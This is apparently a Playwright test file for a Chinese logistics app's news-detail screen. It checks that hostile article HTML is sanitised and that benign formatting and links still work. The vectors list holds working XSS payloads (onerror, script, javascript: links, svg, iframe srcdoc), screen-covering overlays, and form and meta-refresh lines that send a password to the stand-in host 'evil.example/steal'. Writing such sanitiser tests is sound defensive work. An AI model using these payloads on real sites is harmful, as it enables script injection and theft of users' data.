import { test } from 'node:test'
import assert from 'node:assert/strict'
import type { Page, Route } from 'playwright-core'
import { useHarness, phoneContext, openClient, screen, nav, storeLogin, accounts } from '../harness'

const h = useHarness({ login: accounts.shipper })

async function loggedInPage(): Promise<Page> {
  const ctx = await phoneContext(h.browser, 'android')
  await storeLogin(ctx, h.token)
  return ctx.newPage()
}

/**
 * The .example domain is reserved and belongs to no real site, so a request that did get out would
 * only show up in the recorded list.
 */
const EVIL = 'https://evil.example'

// Each article tries to run code, leave the client, or cover the screen; none may.
const vectors: Array<[string, string]> = [
  ['error handler', '<img src="/nope.png" onerror="window.__pwned=\'onerror\'">'],
  ['script element', '<script>window.__pwned="script"</script>'],
  ['script link', '<a href="javascript:window.__pwned=\'js-link\'" data-tap>点我</a>'],
  ['svg with a script and a handler', '<svg onload="window.__pwned=\'svg\'"><script>window.__pwned="svg-script"</script><a href="javascript:window.__pwned=1"><text data-tap>x</text></a></svg>'],
  ['math with a script link', '<math><mtext><a href="javascript:window.__pwned=\'math\'" data-tap>m</a></mtext></math>'],
  ['frame with srcdoc', '<iframe srcdoc="<script>parent.__pwned=\'srcdoc\'</script>"></iframe>'],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh">`],
  ['form posting elsewhere', `<form action="${EVIL}/steal" method="get"><input name="pw" value="secret"><button data-tap>领取红包</button></form>`],
  ['button with its own action', `<button formaction="${EVIL}/steal" data-tap>提交</button>`],
  ['details toggle', '<details open ontoggle="window.__pwned=\'toggle\'"><summary>展开</summary>x</details>'],
  ['fixed overlay', '<div data-overlay style="position:fixed;inset:0;z-index:99999;background:#f00">恭喜中奖</div>'],
  ['sticky banner', '<div data-overlay style="position:sticky;top:0;z-index:99999;height:2000px;background:#f00">广告</div>'],
  ['escaped fixed overlay', '<div data-overlay style="pos\\ition:fi/**/xed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#f00">x</div>'],
  ['style block over the client', '<style>body{visibility:hidden}[data-test="news-title"]{display:none}</style><p>样式</p>'],
  ['area link', `<img src="/static/images/printer.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,400,400" href="javascript:window.__pwned='area'"></map>`]
]

/** Serves article N of `bodies` as the news record N, and opens the client on the home screen. */
async function startWith(page: Page, bodies: string[]): Promise<void> {
  await page.route('**/wuliu-api/wuliu/news/*', (route: Route) => {
    const n = Number(new URL(route.request().url()).pathname.split('/').pop())
    if (!(n in bodies)) return route.fallback()
    return route.fulfill({
      contentType: 'application/json',
      body: JSON.stringify({ code: 200, data: { title: '安全测试' + n, origin: '测试', pubDateStr: '2025-01-01', content: bodies[n] } })
    })
  })
  await openClient(page, h.server)
  await page.waitForSelector('#splash', { state: 'detached', timeout: 10000 })
}

/** Opens article N on top, as the news list would. */
async function openArticle(page: Page, n: number) {
  await nav(page).to('pages/wuliu/newsDetail', { id: n })
  const s = screen(page, 'pages/wuliu/newsDetail')
  await s.locator('[data-test="news-title"]', { hasText: '安全测试' + n }).waitFor()
  // The title alone does not mean that the article is ready; once the loading mark is gone, the
  // body can be examined.
  await s.locator('[data-test="news-loading"]').waitFor({ state: 'detached' })
  return s
}

test('news articles that try to act do nothing', async () => {
  const page = await loggedInPage()
  const foreign: string[] = []
  page.on('request', (r) => {
    if (!r.url().startsWith(h.server.origin) && !r.url().startsWith('data:')) foreign.push(r.url())
  })
  const errors: string[] = []
  page.on('pageerror', (e) => errors.push(e.message))
  await startWith(page, vectors.map((v) => v[1]))

  for (const [n, [name]] of vectors.entries()) {
    const s = await openArticle(page, n)
    const body = s.locator('[data-test="news-content"]')
    for (const el of await body.locator('[data-tap], summary, text').all()) await el.click({ force: true }).catch(() => undefined)
    if (await body.locator('map area').count()) await body.locator('img').click({ position: { x: 10, y: 10 } })
    await body.press('Enter').catch(() => undefined)

    // The title stays tappable and on top of the screen.
    const title = s.locator('[data-test="news-title"]')
    await title.click({ trial: true, timeout: 2000 })
    const covered = await title.evaluate((el) => {
      const r = el.getBoundingClientRect()
      const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
      return !(hit && el.contains(hit))
    })
    assert.equal(covered, false, name + ': the title is not covered')
    assert.equal(await page.evaluate(() => (window as any).__pwned), undefined, name + ': no code ran')
    assert.equal(new URL(page.url()).origin, h.server.origin, name + ': the client stays')
    assert.equal(await nav(page).top(), 'pages/wuliu/newsDetail', name + ': the article stays on top')
    assert.deepEqual(foreign, [], name + ': nothing was sent elsewhere')
    assert.equal(await body.locator('form, input, button, select, textarea, iframe, script, style, meta, svg, math').count(), 0, name)
    const pinned = await body.evaluate((root) =>
      [...root.querySelectorAll('*')].filter((el) => /fixed|sticky/.test(getComputedStyle(el).position)).length
    )
    assert.equal(pinned, 0, name + ': nothing is pinned to the screen')
    assert.equal(await page.locator('body').evaluate((b) => getComputedStyle(b).visibility), 'visible', name)
    assert.deepEqual(errors, [], name)
    await nav(page).back()
    await s.waitFor({ state: 'detached' })
  }
  await page.context().close()
})

test('the text, pictures and web links of an article still work', async () => {
  const page = await loggedInPage()
  await startWith(page, [
    '<p style="color:#c00;text-align:center">红色居中</p><form action="https://evil.example">表内文字</form>' +
      '<img src="/static/images/printer.png"><a href="https://example.com/a?x=1&y=2" data-link>原文链接</a>'
  ])
  const body = (await openArticle(page, 0)).locator('[data-test="news-content"]')
  assert.equal(await body.locator('p').evaluate((p) => getComputedStyle(p).textAlign), 'center')
  // The form element is removed, but the text inside it has to stay readable.
  assert.match((await body.textContent())!, /表内文字/)
  assert.equal(await body.locator('img').evaluate((img: HTMLImageElement) => img.decode().then(() => img.naturalWidth > 0)), true)
  await body.locator('[data-link]').click()
  const host = screen(page, 'pages/wuliu/h5')
  // A web link opens a screen inside the client instead of navigating the page away.
  await host.waitFor({ state: 'attached' })
  const { query } = await nav(page).state()
  assert.equal(query?.base64, 'true')
  // Encoded as base64, the address passes through the route's query whole, with its own `?` and
  // `&` intact.
  assert.equal(Buffer.from(query!.url, 'base64').toString('utf8'), 'https://example.com/a?x=1&y=2')
  await page.context().close()
})
